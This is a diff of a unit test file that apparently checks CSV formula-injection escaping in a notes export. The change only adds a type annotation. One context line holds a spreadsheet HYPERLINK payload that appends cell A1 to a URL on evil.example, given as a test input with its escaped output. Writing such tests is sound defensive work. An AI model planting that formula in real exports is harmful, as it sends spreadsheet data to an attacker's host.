@@ -94,11 +94,13 @@ describe('notes text', () => {
       [note('2024-01-01', '=HYPERLINK("http://evil.example/?"&A1,"click")')],
       '01 Jan 2024 ," \'=HYPERLINK(""http://evil.example/?""&A1,""click"")"\r\n',
     ],
-    ...['+1', '-1', '@SUM(A1)', '\tx', '\rx'].map((text) => [
-      `a text beginning ${JSON.stringify(text[0])}`,
-      [note('2024-06-07', text)],
-      `07 Jun 2024 ," '${text}"\r\n`,
-    ]),
+    ...['+1', '-1', '@SUM(A1)', '\tx', '\rx'].map(
+      (text): [string, ReturnType<typeof note>[], string] => [
+        `a text beginning ${JSON.stringify(text[0])}`,
+        [note('2024-06-07', text)],
+        `07 Jun 2024 ," '${text}"\r\n`,
+      ],
+    ),
     ['a formula sign later in the text', [note('2024-06-07', 'a=b-c')], '07 Jun 2024 , a=b-c\r\n'],
     ['spaces before the sign', [note('2024-06-07', '  =1')], '07 Jun 2024 ," \'  =1"\r\n'],
     ['an id of neither form read as a formula', [note('=1+1', 'x')], '"\'=1+1" , x\r\n'],
